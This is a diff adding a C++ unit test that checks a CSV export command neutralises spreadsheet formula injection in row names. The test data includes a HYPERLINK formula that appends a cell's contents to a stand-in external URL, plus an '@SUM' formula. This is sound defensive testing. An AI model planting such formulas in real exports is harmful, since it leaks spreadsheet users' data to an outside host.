@@ -150,6 +150,35 @@ TEST_F(ExportCommandTest, RecordsAndStepsAreTheShownOnes) {
   }
 }
 
+TEST_F(ExportCommandTest, NamesThatSpreadsheetsWouldEvaluateAreWrittenAsText) {
+  const fs::path root = fs::temp_directory_path() / ("zorvane-export-hostile-" + std::to_string(::getpid()));
+  fs::remove_all(root);
+  fs::copy(*root_, root, fs::copy_options::recursive);
+  const fs::path shadowFile = root / "reports/latest/market_scan_shadow.json";
+  Json shadow;
+  {
+    std::ifstream in(shadowFile);
+    shadow = Json::parse(in);
+  }
+  ASSERT_GE(shadow["top_rows"].size(), 2u);
+  shadow["top_rows"][0]["name"] = "=HYPERLINK(\"http://x.example/?\"&A1,\"点我\")";
+  shadow["top_rows"][1]["name"] = "@SUM(1+1)";
+  std::ofstream(shadowFile) << shadow.dump();
+
+  std::ostringstream out, err;
+  ASSERT_EQ(runExportCommand({"--root", root.string(), "--table", "shadow", "--now", kNow}, out, err), 0)
+      << err.str();
+  const Rows rows = parseCsv(out.str());
+  fs::remove_all(root);
+  ASSERT_GE(rows.size(), 3u);
+  EXPECT_EQ(rows[1][1], "'=HYPERLINK(\"http://x.example/?\"&A1,\"点我\")");
+  EXPECT_EQ(rows[2][1], "'@SUM(1+1)");
+  // The signed percentages of the day's change stay numbers.
+  for (std::size_t i = 1; i < rows.size(); ++i) {
+    EXPECT_NE(rows[i][5].rfind('\'', 0), 0u) << rows[i][5];
+  }
+}
+
 TEST_F(ExportCommandTest, EvidenceColumnsMatchTheSnapshot) {
   const Json& evidence = (*doc_)["evidence"];
   const Rows groups = exportRows("entry-groups");
